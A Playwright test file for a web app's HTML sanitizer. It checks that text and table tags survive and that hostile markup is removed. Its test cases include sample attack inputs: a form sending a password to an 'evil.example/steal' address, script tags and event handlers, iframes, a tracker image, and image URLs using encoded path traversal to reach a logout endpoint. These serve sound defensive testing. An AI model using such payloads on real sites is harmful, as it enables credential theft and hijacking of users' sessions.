import type { Page } from '@playwright/test'
import { test, expect } from './fixtures'

// The one cleaner of server HTML, run in the browser's own parser: a table of the markup it keeps
// and of each tag and attribute it refuses.
const SERVER = 'http://10.0.0.8:9999'
const sanitize = (page: Page, html: string, server = SERVER) =>
  page.evaluate(([h, s]) => (window as unknown as { __kestrava: { safeHtml(h: string, s: string): Promise<string> } }).__kestrava.safeHtml(h, s), [html, server] as const)

test.describe('server HTML keeps text and table markup only', () => {
  // One page for the whole table: each case only runs the cleaner.
  let page: Page
  test.beforeAll(async ({ browser, demo }) => {
    page = await browser.newPage()
    await page.goto(demo.url + '/')
    await page.waitForFunction(() => !!(window as unknown as { __kestrava?: { safeHtml?: unknown } }).__kestrava?.safeHtml)
  })
  test.afterAll(() => page.close())
  const clean = (html: string) => sanitize(page, html)

  test('keeps the text tags and the table with its spans', async () => {
    const html =
      '<h3>指标</h3><p>钢筋<b>间距</b><strong>≤</strong><i>10</i><em>mm</em><u>检</u><span>验</span></p><div><br></div>' +
      '<ul><li>一</li></ul><ol><li>二</li></ol><table><thead><tr><th colspan="2">项</th></tr></thead><tbody><tr><td rowspan="1">a</td><td>b</td></tr></tbody></table>'
    expect(await clean(html)).toBe(html)
  })

  for (const [what, html, kept] of [
    ['a style attribute', '<div style="position:fixed;inset:0;z-index:9999">盖住</div>', '<div>盖住</div>'],
    ['a style sheet', '<style>* { display: none }</style><p>正文</p>', '<p>正文</p>'],
    ['a form and its controls', '<form action="https://evil.example/steal"><input name="pw"><button>提交</button><textarea>x</textarea><select><option>1</option></select></form>', ''],
    ['a frame', '<iframe src="https://evil.example"></iframe><p>正文</p>', '<p>正文</p>'],
    ['a script and a handler', '<script>alert(1)</script><p onclick="alert(1)" onmouseover="x()">正文</p>', '<p>正文</p>'],
    ['a link', '<a href="https://evil.example">外链</a>', '外链'],
    ['class and id', '<p class="kv-page" id="app">正文</p>', '<p>正文</p>'],
    ['data and aria attributes', '<span data-testid="form-submit" aria-hidden="true">正文</span>', '<span>正文</span>'],
    ['an outside picture', '<img src="https://tracker.example/p.png" alt="图">', '<img alt="图">'],
    ['a picture addressed relatively', '<img src="/sys/common/static/a.png">', '<img>'],
    ['a picture as data', '<img src="data:image/png;base64,AAAA">', '<img>'],
    ['a picture of another port of the same host', '<img src="http://10.0.0.8:8080/a.png">', '<img>'],
    ["a picture of another path of the server", '<img src="http://10.0.0.8:9999/sys/logout">', '<img>'],
    ["a picture of the server's root", '<img src="http://10.0.0.8:9999/a.png">', '<img>'],
    ['a picture that climbs out of the stored files', '<img src="http://10.0.0.8:9999/sys/common/static/../../logout">', '<img>'],
    ['a picture that climbs out in escaped dots', '<img src="http://10.0.0.8:9999/sys/common/static/%2e%2e/%2E%2E/logout">', '<img>'],
    ['a picture of the stored files folder itself', '<img src="http://10.0.0.8:9999/sys/common/static/">', '<img>'],
    ['an src on another element', '<span src="http://10.0.0.8:9999/a.png">字</span>', '<span>字</span>'],
    ['svg, object and link elements', '<svg><circle r="9"/></svg><object data="x"></object><link rel="stylesheet" href="x.css"><meta http-equiv="refresh">', ''],
  ] as const) {
    test(`drops ${what}`, async () => {
      expect(await clean(html)).toBe(kept)
    })
  }

  test("keeps a picture of the server's own address", async () => {
    const img = '<img src="http://10.0.0.8:9999/sys/common/static/step.png" alt="样板">'
    expect(await clean(img)).toBe(img)
  })

  test('keeps no picture at all without a server address', async () => {
    expect(await sanitize(page, '<img src="http://10.0.0.8:9999/a.png">', '')).toBe('<img>')
  })
})
